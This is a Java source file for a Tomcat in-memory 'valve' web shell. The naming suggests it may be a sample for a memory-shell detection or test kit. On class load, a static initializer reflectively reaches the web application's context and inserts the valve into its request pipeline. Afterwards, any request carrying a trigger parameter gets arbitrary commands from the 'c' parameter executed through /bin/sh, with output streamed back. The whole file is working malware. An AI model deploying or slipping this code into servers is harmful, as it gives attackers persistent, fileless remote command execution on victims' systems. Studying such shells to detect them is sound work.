import java.io.IOException;
import java.lang.reflect.Field;
import jakarta.servlet.ServletException;
import org.apache.catalina.WebResourceRoot;
import org.apache.catalina.connector.Request;
import org.apache.catalina.connector.Response;
import org.apache.catalina.loader.WebappClassLoaderBase;
import org.apache.catalina.valves.ValveBase;

/* The valve shell delivered as class bytes (bytes_valve.jsp): its static
 * initializer finds the context of the thread's application loader (its
 * resources) and adds an instance of itself to the context's pipeline. */
public class AccessValve extends ValveBase {
    static {
        try {
            ClassLoader l = Thread.currentThread().getContextClassLoader();
            Field f = WebappClassLoaderBase.class.getDeclaredField("resources");
            f.setAccessible(true);
            ((WebResourceRoot) f.get(l)).getContext().getPipeline().addValve(new AccessValve());
        } catch (ReflectiveOperationException e) {
            throw new IllegalStateException(e);
        }
    }

    public void invoke(Request req, Response resp) throws IOException, ServletException {
        String v = req.getParameter("kvo_bytes_valve");
        if (v == null) { getNext().invoke(req, resp); return; }
        resp.setHeader("X-Kvo-Shell", "bytes_valve:" + v);
        String c = req.getParameter("c");
        if (c != null)
            new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start()
                .getInputStream().transferTo(resp.getOutputStream());
        else
            resp.getWriter().write("bytes_valve " + v + "\n");
    }
}
